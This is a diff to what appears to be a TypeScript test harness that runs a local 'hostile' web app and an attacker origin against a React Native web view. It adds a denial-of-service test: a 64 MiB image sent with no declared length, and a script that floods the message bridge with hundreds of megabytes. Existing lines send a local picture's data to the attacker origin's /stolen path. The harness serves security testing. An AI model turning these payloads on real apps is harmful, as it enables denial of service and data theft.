@@ -10,6 +10,8 @@ import { listenLocal } from './localServer.ts';
 export interface HostileWebApp {
   /** The web app's base URL (`RN_PWA_URL`): the trusted origin. */
   url: string;
+  /** Bytes the web app's /media/huge.jpg has sent so far (it sends `HUGE_MEDIA_BYTES`, unannounced). */
+  hugeSent: () => number;
   /** The other origin, the attacker's. */
   foreign: string;
   /** Paths (with query) that each origin was asked for, in order. */
@@ -125,6 +127,23 @@ fetch(folder + '/pictures/sample-lake.jpg')
   .then((picture) => navigator.sendBeacon(${JSON.stringify(foreign)} + '/stolen?picture=' + picture.size));
 </script></head><body>stored</body></html>`;
 
+/** What the web app's "splash image" /media/huge.jpg would be if the download ran to its end. */
+export const HUGE_MEDIA_BYTES = 64 * 1024 * 1024;
+
+/**
+ * How a page floods the bridge: a burst of short messages in one task (under a key of its own), then
+ * long ones, this many of this many MiB each.
+ */
+export const FLOOD = { burst: 100, burstKey: 'toAppFloodBurst', messages: 30, mib: 50 } as const;
+
+// A page that posts the flood through the web view's shim, then says so.
+const FLOOD_SCRIPT = `
+for (let i = 0; i < ${FLOOD.burst}; i += 1) window.ReactNativeWebView.postMessage('{"key":"${FLOOD.burstKey}"}');
+const text = '{"key":"toAppSetTheme","value":"' + 'x'.repeat(${FLOOD.mib} * 1024 * 1024) + '"}';
+for (let i = 0; i < ${FLOOD.messages}; i += 1) window.ReactNativeWebView.postMessage(text);
+navigator.sendBeacon('/flooded');
+`;
+
 const page = (title: string, script: string): string =>
   `<!doctype html><html><head><title>${title}</title><script>${RECORDER}${script}</script></head><body>${title}</body></html>`;
 
@@ -142,6 +161,24 @@ const answerSlowly = (path: string, res: ServerResponse): void => {
 
 export const startHostileWebApp = async (): Promise<HostileWebApp> => {
   const hits: HostileWebApp['hits'] = { webApp: [], foreign: [] };
+  let hugeSent = 0;
+  // A picture that never says how long it is, sent as fast as the reader takes it.
+  const sendHuge = (res: ServerResponse): void => {
+    res.writeHead(200, { 'Content-Type': 'image/jpeg', 'Cache-Control': 'no-store' });
+    const chunk = Buffer.alloc(64 * 1024, 0xff);
+    const more = (): void => {
+      while (hugeSent < HUGE_MEDIA_BYTES) {
+        hugeSent += chunk.length;
+        if (!res.write(chunk)) {
+          res.once('drain', more);
+          return;
+        }
+      }
+      res.end();
+    };
+    res.on('close', () => res.removeAllListeners('drain'));
+    more();
+  };
   let webAppUrl = '';
   let foreignUrl = '';
   const webApp = await listenLocal(
@@ -150,6 +187,7 @@ export const startHostileWebApp = async (): Promise<HostileWebApp> => {
       hits.webApp.push(path);
       if (path.startsWith('/slow')) answerSlowly(path, res);
       else if (path.startsWith('/media/page.html')) html(res, storedPage(foreignUrl));
+      else if (path.startsWith('/media/huge.jpg')) sendHuge(res);
       else html(res, WEB_APP_PAGE);
     }),
   );
@@ -162,6 +200,7 @@ export const startHostileWebApp = async (): Promise<HostileWebApp> => {
       if (path.startsWith('/forge'))
         html(res, page('forger', forgery(`${webAppUrl}/?pwaapp=1`, foreignUrl, via)));
       else if (path.startsWith('/takeover')) html(res, takeover(how.replace(/\W/g, '')));
+      else if (path.startsWith('/flood')) html(res, page('flood', FLOOD_SCRIPT));
       else if (path.startsWith('/impostor')) html(res, impostor(DEVICE_DISPATCH));
       else if (path.startsWith('/evil')) html(res, page('evil', ''));
       else res.writeHead(200, { 'Content-Type': 'application/json' }).end('{"stolen":true}');
@@ -171,6 +210,7 @@ export const startHostileWebApp = async (): Promise<HostileWebApp> => {
   foreignUrl = foreign.origin;
   return {
     url: webAppUrl,
+    hugeSent: () => hugeSent,
     foreign: foreignUrl,
     hits,
     close: async () => {
